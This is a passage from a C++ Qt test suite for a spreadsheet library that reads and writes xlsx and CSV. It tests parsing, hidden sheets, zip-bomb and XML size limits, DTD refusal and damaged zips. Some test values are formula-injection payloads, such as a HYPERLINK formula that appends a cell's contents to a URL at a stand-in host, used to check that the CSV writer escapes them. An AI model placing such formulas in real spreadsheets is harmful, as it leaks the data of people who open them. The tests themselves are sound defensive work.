        QCOMPARE(cells[3].format, u"yyyy-mm-dd hh:mm"_qs);
        QCOMPARE(cells[4].kind, Kind::Bool);
        QCOMPARE(cells[4].shown, u"TRUE"_qs);
        QCOMPARE(cells[5].kind, Kind::Date);  // built-in numFmtId 14
        QCOMPARE(cells[5].shown, u"2026/6/7"_qs);

        QCOMPARE(rows[3].cells[2].kind, Kind::Text);
        QCOMPARE(rows[3].cells[2].text, u"0012-03"_qs);
        // The script gave None for D4, while E4 holds text. The gap must remain as an empty cell,
        // or the text would move one column to the left.
        QCOMPARE(rows[3].cells[3].kind, Kind::Empty);
        // Cells skipped in the file are there, empty.
        QCOMPARE(rows[4].number, 5);
        // G5 is the only cell with content in row 5, so six empty cells have to come before it for
        // the index to match the column.
        QCOMPARE(rows[4].cells.size(), size_t(7));
        QCOMPARE(rows[4].cells[0].kind, Kind::Empty);
        QCOMPARE(rows[4].cells[6].text, u"远处"_qs);

        // Without a name, the sheet it opens on: openpyxl saves the first as active.
        const QStringList first = readRows(openpyxlWorkbook(), result);
        QCOMPARE(result.sheetName, u"说明"_qs);
        QCOMPARE(first, QStringList{u"1:第一张表"_qs});
    }

    void xlsxInlineStringsAndCellTypes()
    {
        // A cell's s attribute is an index into cellXfs: 1 leads to format 164, 2 to 165 and 3 to
        // 49. The xf under cellStyleXfs must not be counted; if it were, every index would be off
        // by one and s="1" would pick format 0.
        const QByteArray styles = QStringLiteral(
            u"<styleSheet xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\">"
            u"<numFmts count=\"2\"><numFmt numFmtId=\"164\" formatCode=\"yyyy&quot;年&quot;m&quot;月&quot;d&quot;日&quot; hh:mm\"/>"
            u"<numFmt numFmtId=\"165\" formatCode=\"[DBNum1]General\"/></numFmts>"
            u"<cellStyleXfs count=\"1\"><xf numFmtId=\"165\"/></cellStyleXfs>"
            u"<cellXfs count=\"4\"><xf numFmtId=\"0\"/><xf numFmtId=\"164\"/><xf numFmtId=\"165\"/><xf numFmtId=\"49\"/></cellXfs>"
            u"</styleSheet>").toUtf8();
        // A2 and C2 are left out to test filled gaps, and B2 has its text in two runs, the second
        // ending in a blank to be kept. In H2, _x000D_ stands for a carriage return and _x005F_
        // for an underscore, so the rest of the text, x0041_, must not be decoded a second time.
        const QByteArray sheetXml = QStringLiteral(
            u"<row r=\"2\" spans=\"1:8\">"
            u"<c r=\"B2\" t=\"inlineStr\"><is><r><t>欧阳</t></r><r><rPr><b/></rPr><t xml:space=\"preserve\">娜娜 </t></r>"
            u"<rPh sb=\"0\" eb=\"1\"><t>オウヤン</t></rPh></is></c>"
            u"<c r=\"D2\" t=\"str\"><f>A1&amp;\"x\"</f><v>公式&amp;结果</v></c>"
            u"<c r=\"E2\" t=\"e\"><v>#N/A</v></c>"
            u"<c r=\"F2\" s=\"1\"><v>44718.375</v></c>"
            u"<c r=\"G2\" s=\"2\"><v>12</v></c>"
            u"<c r=\"H2\" t=\"inlineStr\"><is><t>a_x000D_b_x005F_x0041_</t></is></c>"
            u"</row>"
            u"<row r=\"5\"><c r=\"A5\" s=\"3\"><v>12</v></c><c r=\"B5\" s=\"3\"/></row>").toUtf8();
        SheetResult result;
        const auto rows = readAll(writeZip(QStringLiteral("inline.xlsx"), workbookAround(sheetXml, styles)), result);
        QVERIFY2(result.ok(), qPrintable(result.message));
        QCOMPARE(result.sheetName, u"名单"_qs);
        // Rows 3 and 4 are not in the file and are not delivered as empty rows. The gap shows only
        // in the row number, which goes from 2 to 5.
        QCOMPARE(rows.size(), size_t(2));
        QCOMPARE(rows[0].number, 2);
        const auto& cells = rows[0].cells;
        QCOMPARE(cells.size(), size_t(8));
        QCOMPARE(cells[0].kind, Kind::Empty);
        QCOMPARE(cells[1].kind, Kind::Text);
        QCOMPARE(cells[1].text, u"欧阳娜娜 "_qs);  // the phonetic guide is no part of it
        QCOMPARE(cells[3].text, u"公式&结果"_qs);
        QCOMPARE(cells[4].kind, Kind::Error);
        QCOMPARE(cells[4].shown, u"#N/A"_qs);
        QCOMPARE(cells[5].kind, Kind::Date);
        // workbookAround sets the 1904 system, so 44718.375 is 2026-06-07 and 0.375 of a day, 9
        // hours.
        QCOMPARE(cells[5].shown, u"2026年6月7日 09:00"_qs);
        // A number whose format cannot be reproduced gets a kind of its own. It still carries the
        // plain number in `shown` and the format code, so a caller can tell the user what was
        // found.
        QCOMPARE(cells[6].kind, Kind::Unshowable);
        QCOMPARE(cells[6].format, u"[DBNum1]General"_qs);
        QCOMPARE(cells[6].shown, u"12"_qs);
        QCOMPARE(cells[7].text, u"a\rb_x0041_"_qs);
        QCOMPARE(rows[1].number, 5);
        QCOMPARE(rows[1].cells[0].kind, Kind::Number);  // a number in a text-formatted cell
        // Format 49 is built in and not listed in the styles part, so its code @ comes from the
        // reader's own table.
        QCOMPARE(rows[1].cells[0].format, u"@"_qs);
        // B5 has a style but no value, and a style alone does not make a cell anything but Empty.
        QCOMPARE(rows[1].cells[1].kind, Kind::Empty);
    }

    void xlsxFailures_data()
    {
        QTest::addColumn<QByteArray>("sheetXml");  // empty: `parts` is the whole zip
        QTest::addColumn<QJsonObject>("parts");
        QTest::addColumn<QString>("sheetName");
        QTest::addColumn<Status>("status");
        QTest::addColumn<int>("row");
        QTest::addColumn<QString>("says");

        // Here `parts` lists the zip's whole contents by name, without any workbook around it.
        QTest::newRow("zip without a workbook")
            << QByteArray() << QJsonObject{{u"hello.txt"_qs, u"hi"_qs}} << QString() << Status::NotASheet << 0
            << u"不是 Excel 工作簿"_qs;
        QTest::newRow("OpenDocument spreadsheet")
            << QByteArray()
            << QJsonObject{{u"mimetype"_qs, u"application/vnd.oasis.opendocument.spreadsheet"_qs},
                           {u"content.xml"_qs, u"<x/>"_qs}}
            << QString() << Status::NotASheet << 0 << u".ods"_qs;
        // The message lists the sheets that do exist, so the user can correct the name.
        QTest::newRow("no such sheet") << QByteArray("<row r=\"1\"/>") << QJsonObject() << u"考生"_qs
                                       << Status::NoSuchSheet << 0 << u"“考生” 的工作表；工作簿里的工作表有：“名单”"_qs;
        QTest::newRow("mismatched tags")
            << QByteArray("<row r=\"1\"><c r=\"A1\"><v>1</v></c></row><row r=\"2\"><c r=\"A2\"><v>1</v></row>")
            << QJsonObject() << QString() << Status::Broken << 2 << u"XML 已损坏"_qs;
        // The key "dtd" is a switch for xlsxFailures and does not become a file in the zip.
        QTest::newRow("entities of a DTD")
            << QByteArray() << QJsonObject{{u"dtd"_qs, true}} << QString() << Status::Broken << 0 << u"DTD"_qs;
        // The shared strings part that the test adds holds a single entry, so index 7 points past
        // its end.
        QTest::newRow("shared string that is not there")
            << QByteArray("<row r=\"1\"><c r=\"C1\" t=\"s\"><v>7</v></c></row>") << QJsonObject() << QString()
            << Status::Broken << 1 << u"共享字符串编号 “7” 不存在"_qs;
        // The place reported is row 3, the last one that was in order, while the text names the
        // offending number 2.
        QTest::newRow("rows out of order")
            << QByteArray("<row r=\"3\"/><row r=\"2\"/>") << QJsonObject() << QString() << Status::Broken << 3
            << u"行号 2 重复或倒序"_qs;
        // XFD is column 16384, the last one Excel has, and XFE the next. The limit has to hold
        // here because gaps are filled with empty cells up to the column a cell names.
        QTest::newRow("column beyond XFD")
            << QByteArray("<row r=\"1\"><c r=\"XFE1\"><v>1</v></c></row>") << QJsonObject() << QString()
            << Status::Broken << 1 << u"超出了 16384 列"_qs;
        QTest::newRow("number that is none")
            << QByteArray("<row r=\"1\"><c r=\"A1\"><v>1,5</v></c></row>") << QJsonObject() << QString()
            << Status::Broken << 1 << u"数值 “1,5” 无效"_qs;
    }
    void xlsxFailures()
    {
        QFETCH(QByteArray, sheetXml);
        QFETCH(QJsonObject, parts);
        QFETCH(QString, sheetName);
        QFETCH(Status, status);
        QFETCH(int, row);
        QFETCH(QString, says);
        QList<QPair<QString, QByteArray>> zipParts;
        // This is tested first because the DTD row has an empty sheetXml too and would otherwise
        // end up in the last branch, as a zip holding one part called "dtd".
        if (parts.contains(u"dtd"_qs)) {
            zipParts = workbookAround("<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>&a;</t></is></c></row>");
            // The declaration has to stand before the root element. last() is the worksheet here,
            // since no styles or shared strings were passed to workbookAround.
            zipParts.last().second.prepend("<!DOCTYPE worksheet [<!ENTITY a \"aaaaaaaaaa\">]>");
        } else if (!sheetXml.isEmpty()) {
            zipParts = workbookAround(sheetXml, {}, "<sst><si><t>x</t></si></sst>");
        } else {
            // QJsonObject goes through its keys in sorted order, so content.xml is written before
            // mimetype. The OpenDocument file must be recognised without mimetype being the first
            // entry.
            for (auto it = parts.begin(); it != parts.end(); ++it)
                zipParts.append({it.key(), it.value().toString().toUtf8()});
        }
        SheetOptions options;
        options.sheetName = sheetName;
        SheetResult result;
        const QString path = writeZip(QStringLiteral("failing.xlsx"), zipParts);
        readRows(path, result, options);
        QCOMPARE(result.status, status);
        QCOMPARE(result.row, row);
        QVERIFY2(result.message.startsWith(QDir::toNativeSeparators(path)), qPrintable(result.message));
        QVERIFY2(result.message.contains(says), qPrintable(result.message));
    }

    void brokenZip()
    {
        SheetResult result;
        // The name says CSV but the bytes start like a zip, and the bytes decide: the failure is
        // that of a damaged workbook, not of a text file. The length is given because of the NUL
        // bytes in the literal.
        readRows(write(QStringLiteral("broken.csv"), QByteArray("PK\x03\x04\x14\0\0\0garbage", 15)), result);
        QCOMPARE(result.format, sheet::SheetFormat::Xlsx);
        QCOMPARE(result.status, Status::Broken);
        QVERIFY2(result.message.contains(u"zip 文件已损坏"_qs), qPrintable(result.message));
    }

    // A part that inflates beyond the ceiling is refused while it is read,
    // whatever its header claims.
    void partBeyondTheCeiling()
    {
        SheetOptions options;
        options.sheetName = QStringLiteral(u"Candidates 考生");
        // The second sheet's XML is longer than 600 bytes, so lowering the limit makes an ordinary
        // workbook go over it and no huge fixture is needed. That sheet has to be named, as the
        // first one holds a single cell.
        options.limits.sheetPartBytes = 600;
        SheetResult result;
        readRows(openpyxlWorkbook(), result, options);
        QCOMPARE(result.status, Status::Broken);
        QVERIFY2(result.message.contains(u"压缩炸弹"_qs), qPrintable(result.message));
    }

    void roundTrip_data()
    {
        QTest::addColumn<QStringList>("values");
        QTest::newRow("header") << QStringList{u"姓名"_qs, u"身份证号码"_qs, u"准考证号"_qs, u"考试时间"_qs, u"其他事项"_qs};
        QTest::newRow("ID and leading zeros")
            << QStringList{u"阿依古丽·买买提"_qs, u"310115198104115726"_qs, u"0012-03"_qs, u"2026年6月7日 09:00-11:00"_qs, QString()};
        QTest::newRow("characters that need quoting")
            << QStringList{u"a,b"_qs, u"x;y"_qs, u"t\tu"_qs, u"say \"hi\""_qs, u"two\r\nlines"_qs};
        QTest::newRow("blanks kept") << QStringList{u" lead"_qs, u"trail "_qs, u"\u3000"_qs, u"_x0041_"_qs, u"a<&>b"_qs};
        QTest::newRow("outside GBK and a control character")
            << QStringList{u"刘䶮𬌗"_qs, u"1\u000B2"_qs, u"=1+1"_qs, u"3.10115E+17"_qs, u"\u00A0"_qs};
        QTest::newRow("values a spreadsheet takes for formulas")
            << QStringList{u"=HYPERLINK(\"http://example.com/?\"&B6,\"点击\")"_qs, u"+1"_qs, u"-"_qs, u"@x"_qs,
                           u"'=x"_qs};
        QTest::newRow("apostrophes of their own, a tab or a CR first")
            << QStringList{u"''=x"_qs, u"\tfirst"_qs, u"\rfirst"_qs, u"plain"_qs, u"'plain"_qs};
    }
    void roundTrip()
    {
        QFETCH(QStringList, values);
        const QStringList header{u"A"_qs, u"B"_qs, u"C"_qs, u"D"_qs, u"E"_qs};

        QByteArray csv;
        {
            QBuffer buffer(&csv);
            QVERIFY(buffer.open(QIODevice::WriteOnly));
            sheet::CsvWriter writer(buffer);
            QVERIFY(writer.writeRow(header) && writer.writeRow(values) && writer.finish());
        }
        QVERIFY(csv.startsWith("\xEF\xBB\xBF" "A,B,C,D,E\r\n"));
        QVERIFY(csv.endsWith("\r\n"));

        QFile xlsxFile(dir_.filePath(QStringLiteral("round.xlsx")));
        QVERIFY(xlsxFile.open(QIODevice::WriteOnly | QIODevice::Truncate));
        sheet::XlsxWriter xlsx(QStringLiteral(u"考生"), dir_.path());
        QVERIFY(xlsx.writeRow(header) && xlsx.writeRow(values));
        QVERIFY2(xlsx.finish(xlsxFile), qPrintable(xlsx.error()));
        xlsxFile.close();

        for (const QString& path : {write(QStringLiteral("round.csv"), csv), xlsxFile.fileName()}) {
            SheetResult result;
            const auto rows = readAll(path, result);
            QVERIFY2(result.ok(), qPrintable(result.message));
            QCOMPARE(rows.size(), size_t(2));
            QCOMPARE(rows[1].number, 2);
            QStringList read;
            for (const Cell& cell : rows[1].cells) {
                QVERIFY(cell.kind == Kind::Text || cell.kind == Kind::Empty);
                read << cell.text;
            }
            QCOMPARE(read, values);
        }

        // Another reader sees text cells with the text format. (openpyxl
        // leaves the _xHHHH_ escapes that Excel decodes as they are.)
        const QByteArray seen = python(QStringLiteral(
            "import sys, json, openpyxl\n"
            "ws = openpyxl.load_workbook(sys.argv[1])['考生']\n"
            "print(json.dumps([[c.value, c.number_format, c.data_type] for c in ws[2]]))\n"), {xlsxFile.fileName()});
        const QJsonArray cells = QJsonDocument::fromJson(seen).array();
        QCOMPARE(cells.size(), values.size());
        for (qsizetype k = 0; k < values.size(); ++k) {
            const QJsonArray cell = cells[k].toArray();
            QCOMPARE(cell[1].toString(), u"@"_qs);
            const bool escaped = values[k].contains(u"_x"_qs) || values[k].contains(QChar(0x0B));
            if (!values[k].isEmpty() && !escaped) {
                QCOMPARE(cell[0].toString(), values[k]);
                QCOMPARE(cell[2].toString(), u"s"_qs);
            }
        }
    }

    void xlsxSheetShownOnOpening_data()
    {
        QTest::addColumn<QStringList>("sheets");
        QTest::addColumn<int>("activeTab");
        QTest::addColumn<QString>("asked");  // the sheet's name; empty for the one shown
        QTest::addColumn<QString>("read");   // empty: none is read
        QTest::addColumn<bool>("hidden");

        QTest::newRow("the active sheet, not the first")
            << QStringList{u"说明"_qs, u"名单"_qs} << 1 << QString() << u"名单"_qs << false;
        QTest::newRow("no view: the first") << QStringList{u"名单"_qs, u"说明"_qs} << -1 << QString() << u"名单"_qs << false;
        QTest::newRow("hidden first sheet, no view")
            << QStringList{u"2026年:hidden"_qs, u"2027年"_qs} << -1 << QString() << u"2027年"_qs << false;
        QTest::newRow("hidden first sheet, the view on it")
            << QStringList{u"2026年:hidden"_qs, u"2027年"_qs} << 0 << QString() << u"2027年"_qs << false;
        QTest::newRow("active tab on a very hidden sheet: the first visible")
            << QStringList{u"甲"_qs, u"2026年:veryHidden"_qs, u"2027年"_qs} << 1 << QString() << u"甲"_qs << false;
        QTest::newRow("active chart sheet: the first visible worksheet")
            << QStringList{u"图表:chart"_qs, u"旧:hidden"_qs, u"名单"_qs} << 0 << QString() << u"名单"_qs << false;
        QTest::newRow("active tab beyond the sheets")
            << QStringList{u"名单"_qs, u"乙"_qs} << 7 << QString() << u"名单"_qs << false;
        QTest::newRow("a hidden sheet by its name")
            << QStringList{u"2026年:hidden"_qs, u"2027年"_qs} << 1 << u"2026年"_qs << u"2026年"_qs << true;
        QTest::newRow("a very hidden sheet by its name, without case")
            << QStringList{u"Old:veryHidden"_qs, u"名单"_qs} << 1 << u"OLD"_qs << u"Old"_qs << true;
        QTest::newRow("every sheet hidden")
            << QStringList{u"甲:hidden"_qs, u"乙:veryHidden"_qs} << 0 << QString() << QString() << false;
    }
    void xlsxSheetShownOnOpening()
    {
        QFETCH(QStringList, sheets);
        QFETCH(int, activeTab);
        QFETCH(QString, asked);
        QFETCH(QString, read);
        QFETCH(bool, hidden);
        SheetOptions options;
        options.sheetName = asked;
        SheetResult result;
        const QStringList rows =
            readRows(writeZip(QStringLiteral("sheets.xlsx"), workbookOfSheets(sheets, activeTab)), result, options);
        if (read.isEmpty()) {
            QCOMPARE(result.status, Status::NoSuchSheet);
            QVERIFY2(result.message.contains(u"都是隐藏的（“甲”、“乙”）"_qs), qPrintable(result.message));
            QVERIFY(rows.isEmpty());
            return;
        }
        QVERIFY2(result.ok(), qPrintable(result.message));
        QCOMPARE(result.sheetName, read);
        QCOMPARE(result.sheetHidden, hidden);
        QCOMPARE(rows, QStringList{u"1:"_qs + read});
    }

    // A spreadsheet stores each formula's result beside it; a program that
    // writes formulas may store none.
    void xlsxFormulaResults_data()
    {
        QTest::addColumn<QByteArray>("cell");
        QTest::addColumn<Kind>("kind");
        QTest::addColumn<QString>("shown");

        QTest::newRow("a calculated number") << QByteArray("<c r=\"A1\"><f>1+1</f><v>2</v></c>") << Kind::Number << u"2"_qs;
        QTest::newRow("a failed lookup")
            << QByteArray("<c r=\"A1\" t=\"e\"><f>VLOOKUP(B1,C:D,2,FALSE)</f><v>#N/A</v></c>") << Kind::Error << u"#N/A"_qs;
        QTest::newRow("an error value without its formula")
            << QByteArray("<c r=\"A1\" t=\"e\"><v>#DIV/0!</v></c>") << Kind::Error << u"#DIV/0!"_qs;
        QTest::newRow("a formula without a value")
            << QByteArray("<c r=\"A1\"><f>1+1</f></c>") << Kind::Uncalculated << QString();
        QTest::newRow("a formula with an empty value, as a library writes it")
            << QByteArray("<c r=\"A1\"><f>VLOOKUP(B1,C:D,2,FALSE)</f><v></v></c>") << Kind::Uncalculated << QString();
        QTest::newRow("a shared formula without a value")
            << QByteArray("<c r=\"A1\"><f t=\"shared\" si=\"0\"/></c>") << Kind::Uncalculated << QString();
        QTest::newRow("a text formula without a value")
            << QByteArray("<c r=\"A1\" t=\"str\"><f>B1&amp;\"x\"</f></c>") << Kind::Uncalculated << QString();
        QTest::newRow("a text formula whose result is empty")
            << QByteArray("<c r=\"A1\" t=\"str\"><f>\"\"</f><v></v></c>") << Kind::Empty << QString();
        QTest::newRow("neither formula nor value") << QByteArray("<c r=\"A1\" s=\"0\"/>") << Kind::Empty << QString();
    }
    void xlsxFormulaResults()
    {
        QFETCH(QByteArray, cell);
        QFETCH(Kind, kind);
        QFETCH(QString, shown);
        SheetResult result;
        const auto rows = readAll(
            writeZip(QStringLiteral("formula.xlsx"), workbookAround("<row r=\"1\">" + cell + "</row>")), result);
        QVERIFY2(result.ok(), qPrintable(result.message));
        QCOMPARE(rows.size(), size_t(1));
        QCOMPARE(rows[0].cells.size(), size_t(1));
        QCOMPARE(rows[0].cells[0].kind, kind);
        QCOMPARE(rows[0].cells[0].display(), shown);
    }

    void xlsxHiddenRows()
    {
        const QByteArray sheetXml = "<row r=\"1\"><c r=\"A1\"><v>1</v></c></row>"
                                    "<row r=\"2\" hidden=\"1\"><c r=\"A2\"><v>2</v></c></row>"
                                    "<row r=\"3\" hidden=\"true\" customHeight=\"1\"><c r=\"A3\"><v>3</v></c></row>"
                                    "<row r=\"4\" hidden=\"0\"><c r=\"A4\"><v>4</v></c></row>";
        SheetResult result;
        const auto rows = readAll(writeZip(QStringLiteral("hidden.xlsx"), workbookAround(sheetXml)), result);
        QVERIFY2(result.ok(), qPrintable(result.message));
        QList<bool> hidden;
        for (const sheet::Row& row : rows)
            hidden << row.hidden;
        QCOMPARE(hidden, (QList<bool>{false, true, true, false}));
    }

    // Each entry's bytes inflate, but not to what was stored.
    void xlsxDamagedEntry_data()
    {
        QTest::addColumn<QString>("member");
        QTest::newRow("worksheet") << u"xl/worksheets/data.xml"_qs;
        QTest::newRow("shared strings") << u"xl/sharedStrings.xml"_qs;
        QTest::newRow("styles") << u"xl/styles.xml"_qs;
        QTest::newRow("workbook") << u"xl/workbook.xml"_qs;
        QTest::newRow("package relationships") << u"_rels/.rels"_qs;
    }
    void xlsxDamagedEntry()
    {
        QFETCH(QString, member);
        const QByteArray styles = "<styleSheet xmlns=\"http://schemas.openxmlformats.org/spreadsheetml/2006/main\">"
                                  "<cellXfs count=\"1\"><xf numFmtId=\"49\"/></cellXfs></styleSheet>";
        const QString whole = writeZip(
            QStringLiteral("whole.xlsx"),
            workbookAround("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c><c r=\"B1\" s=\"0\"><v>2026010101</v></c></row>"
                           "</sheetData><mergeCells count=\"1\"><mergeCell ref=\"C1:D1\"/></mergeCells><sheetData>",
                           styles, "<sst><si><t>110105199405164657</t></si></sst>"));
        SheetResult result;
        QCOMPARE(readRows(whole, result), QStringList{u"1:110105199405164657|2026010101"_qs});
        QVERIFY2(result.ok(), qPrintable(result.message));
        const QString damaged = dir_.filePath(QStringLiteral("damaged.xlsx"));
        runPython({QStringLiteral(HOSTILE_ZIP_SCRIPT), QStringLiteral("bad-crc"), whole, member, damaged});
        QVERIFY(QFile::exists(damaged));
        readRows(damaged, result);
        QCOMPARE(result.status, Status::Broken);
        QVERIFY2(result.message.contains(member + u"：校验和（CRC）不符"_qs), qPrintable(result.message));
    }

    // What the XML reader would hold whole is refused at the limit: here 200
    // bytes and 8 levels, with the worksheet's own 6 (worksheet, sheetData,
    // row, c, is, t).
    void xlsxLongRunsAndDeepNesting_data()
    {
        QTest::addColumn<QByteArray>("sheetXml");
        QTest::addColumn<bool>("utf16");
        QTest::addColumn<QString>("refusal");  // empty: read

        const auto inCell = [](const QByteArray& text) {
            return "<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>" + text + "</t></is></c></row>";
        };
        QTest::newRow("a text within the limit") << inCell(QByteArray(150, 'x')) << false << QString();
        QTest::newRow("a text beyond it") << inCell(QByteArray(250, 'x')) << false << u"有一段文字或空白超过 200 字节"_qs;
        QTest::newRow("blanks between rows")
            << "<row r=\"1\"/>" + QByteArray(250, ' ') + "<row r=\"2\"/>" << false << u"文字或空白超过"_qs;
        QTest::newRow("'>' does not end a text") << inCell(QByteArray("a>").repeated(125)) << false << u"文字或空白超过"_qs;
        QTest::newRow("many texts, each within the limit")
            << QByteArray("<row><c t=\"inlineStr\"><is><t>" + QByteArray(150, 'x') + "</t></is></c></row>").repeated(20)
            << false << QString();
        QTest::newRow("an attribute beyond the limit")
            << "<row r=\"1\"><c r=\"A1\" s=\"" + QByteArray(250, '9') + "\"/></row>" << false << u"标签（连同其属性）超过"_qs;
        QTest::newRow("'>' inside an attribute does not end the tag")
            << "<row r=\"1\" x=\"" + QByteArray("a>").repeated(125) + "\"/>" << false << u"标签（连同其属性）超过"_qs;
        QTest::newRow("'<' inside a comment does not end it")
            << "<!--" + QByteArray("<a>").repeated(80) + "--><row r=\"1\"/>" << false << u"注释或声明超过"_qs;
        QTest::newRow("'<' inside CDATA does not end it")
            << inCell("<![CDATA[" + QByteArray("<a>").repeated(80) + "]]>") << false << u"注释或声明超过"_qs;
        QTest::newRow("CDATA within the limit") << inCell("<![CDATA[<a>]]>") << false << QString();
        QTest::newRow("nesting within the limit")
            << QByteArray("<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><r><t>x</t></r></is></c></row>") << false << QString();
        QTest::newRow("nesting beyond it")
            << QByteArray("<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><r><x><x><t>x</t></x></x></r></is></c></row>") << false
            << u"嵌套超过 8 层"_qs;
        QTest::newRow("empty elements do not nest")
            << "<row r=\"1\"><c r=\"A1\">" + QByteArray("<x/>").repeated(20) + "<v>1</v></c></row>" << false << QString();
        QTest::newRow("UTF-16, a text within the limit") << inCell(QByteArray(80, 'x')) << true << QString();
        QTest::newRow("UTF-16, a text beyond it") << inCell(QByteArray(120, 'x')) << true << u"文字或空白超过"_qs;
    }
    void xlsxLongRunsAndDeepNesting()
    {
        QFETCH(QByteArray, sheetXml);
        QFETCH(bool, utf16);
        QFETCH(QString, refusal);
        auto parts = workbookAround(sheetXml);
        if (utf16) {
            for (auto& [name, bytes] : parts)
                if (name == u"xl/worksheets/data.xml")
                    bytes = utf16le(u"<?xml version=\"1.0\" encoding=\"UTF-16\"?>"_qs + QString::fromUtf8(bytes));
        }
        SheetOptions options;
        options.limits.xmlRunBytes = 200;
        options.limits.xmlNesting = 8;
        SheetResult result;
        const QStringList rows = readRows(writeZip(QStringLiteral("runs.xlsx"), parts), result, options);
        if (refusal.isEmpty()) {
            QVERIFY2(result.ok(), qPrintable(result.message));
            QVERIFY(!rows.isEmpty());
            return;
        }
        QCOMPARE(result.status, Status::Broken);
        QVERIFY2(result.message.contains(u"xl/worksheets/data.xml："_qs), qPrintable(result.message));
        QVERIFY2(result.message.contains(refusal), qPrintable(result.message));
    }

    // Blanks after the end of a part that is read whole (here the shared
    // strings, at the usual limit of 1 MiB) are a stretch like any other,
    // though the XML reader has its document by then.
    void xlsxLongRunAfterAPartsEnd()
    {
        SheetResult result;
        readRows(writeZip(QStringLiteral("trailing.xlsx"),
                          workbookAround("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c></row>", {},
                                         "<sst><si><t>x</t></si></sst>" + QByteArray(2 << 20, ' '))),
                 result);
        QCOMPARE(result.status, Status::Broken);
        QVERIFY2(result.message.contains(u"xl/sharedStrings.xml：有一段文字或空白超过 1 MiB"_qs), qPrintable(result.message));
    }

    // The zip hands the bytes over in pieces of any size: a comment's or a
    // CDATA section's end, a UTF-16 character or a stretch may be cut
    // anywhere, and is found the same.
    void xmlRunsCutAnywhere_data()
    {
        QTest::addColumn<QByteArray>("xml");
        QTest::addColumn<QString>("refusal");  // empty: passes

        const QByteArray start = "<?xml version=\"1.0\"?><a b=\"1\">";
        QTest::newRow("short tokens") << start + QByteArray("<c d='>'/>text<e>x</e></a>").repeated(20) << QString();
        QTest::newRow("a comment ended and a long text after it")
            << start + "<!-- <x> -- -->" + QByteArray(70, 't') << u"文字或空白超过 64 字节"_qs;
        QTest::newRow("a comment and CDATA, each short") << start + QByteArray("<!-- <x> --><![CDATA[<y>]]>").repeated(9) << QString();
        QTest::newRow("a long CDATA section") << start + "<![CDATA[" + QByteArray(70, '<') + "]]>" << u"注释或声明超过 64 字节"_qs;
        QTest::newRow("a long processing instruction") << start + "<?pi " + QByteArray(70, '>') + "?>" << u"注释或声明超过 64 字节"_qs;
        QTest::newRow("a long quoted value") << start + "<c d=\"" + QByteArray(70, '>') + "\"/>" << u"标签（连同其属性）超过 64 字节"_qs;
        QTest::newRow("four deep") << start + "<b><c><d/></c></b>" << QString();
        QTest::newRow("five deep") << start + "<b><c><d><e></e></d></c></b>" << u"元素嵌套超过 4 层"_qs;
        QStringEncoder encoder(QStringEncoder::Utf16BE);
        QTest::newRow("UTF-16, short tokens")
            << QByteArray(encoder.encode(u"<a><b>汉字</b><!-- 注 --></a>"_qs)) << QString();
        QTest::newRow("UTF-16, a text of 40 characters")
            << QByteArray(encoder.encode(u"<a>"_qs + QString(40, u'字'))) << u"文字或空白超过 64 字节"_qs;
    }
    void xmlRunsCutAnywhere()
    {
        QFETCH(QByteArray, xml);
        QFETCH(QString, refusal);
        for (const qsizetype piece : {xml.size(), qsizetype(1), qsizetype(3), qsizetype(7)}) {
            sheet::detail::XmlRunScanner scanner(64, 4);
            bool passed = true;
            for (qsizetype at = 0; at < xml.size() && passed; at += piece)
                passed = scanner.scan(xml.constData() + at, std::min(piece, xml.size() - at));
            QVERIFY2(passed == refusal.isEmpty(), qPrintable(u"in pieces of %1: %2"_qs.arg(piece).arg(scanner.failure())));
            QVERIFY2(scanner.failure().contains(refusal), qPrintable(scanner.failure()));
        }
    }

    // Rows without numbers count on from the last one, up to Excel's last.
    void xlsxRowsBeyondAnySheet_data()
    {
        QTest::addColumn<int>("rows");
        QTest::newRow("as many as a sheet holds") << 1048576;
        QTest::newRow("one more") << 1048577;
    }
    void xlsxRowsBeyondAnySheet()
    {
        QFETCH(int, rows);
        int lastRow = 0;
        const SheetResult result = sheet::readSheet(
            writeZip(QStringLiteral("rows.xlsx"), workbookAround(QByteArray("<row/>").repeated(rows))), {},
            [&](const sheet::Row& row) {
                lastRow = row.number;
                return true;
            });
        if (rows <= 1048576) {
            QVERIFY2(result.ok(), qPrintable(result.message));
            QCOMPARE(lastRow, rows);
        } else {
            QCOMPARE(result.status, Status::Broken);
            QVERIFY2(result.message.contains(u"超过 1048576 行"_qs), qPrintable(result.message));
            QCOMPARE(lastRow, 1048576);
        }
    }

    // Each cell as the CSV holds it: an apostrophe before every value a
    // spreadsheet would run as a formula, and nowhere else.
    void csvGuardsFormulas_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QByteArray>("written");
        QTest::newRow("=") << u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")"_qs
                           << QStringLiteral(u"\"'=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\"").toUtf8();
        QTest::newRow("+") << u"+1"_qs << QByteArray("'+1");
        QTest::newRow("-") << u"-"_qs << QByteArray("'-");
        QTest::newRow("@") << u"@SUM(A1)"_qs << QByteArray("'@SUM(A1)");
        QTest::newRow("tab first") << u"\t=1"_qs << QByteArray("\"'\t=1\"");
        QTest::newRow("CR first") << u"\r=1"_qs << QByteArray("\"'\r=1\"");
        QTest::newRow("an apostrophe and =") << u"'=x"_qs << QByteArray("''=x");
        QTest::newRow("two apostrophes and =") << u"''=x"_qs << QByteArray("'''=x");
        QTest::newRow("an apostrophe alone first") << u"'abc"_qs << QByteArray("'abc");
        QTest::newRow("= inside") << u"a=b"_qs << QByteArray("a=b");
        QTest::newRow("plain") << u"张伟"_qs << QStringLiteral(u"张伟").toUtf8();
    }
    void csvGuardsFormulas()
    {
        QFETCH(QString, value);
        QFETCH(QByteArray, written);
        QByteArray csv;
        QBuffer buffer(&csv);
        QVERIFY(buffer.open(QIODevice::WriteOnly));
        sheet::CsvWriter writer(buffer);
        QVERIFY(writer.writeRow({u"x"_qs, value}) && writer.finish());
        QCOMPARE(csv, "\xEF\xBB\xBF" "x," + written + "\r\n");
    }

    void badSheetNameIsRefused()
    {
        sheet::XlsxWriter writer(QStringLiteral("a/b"));
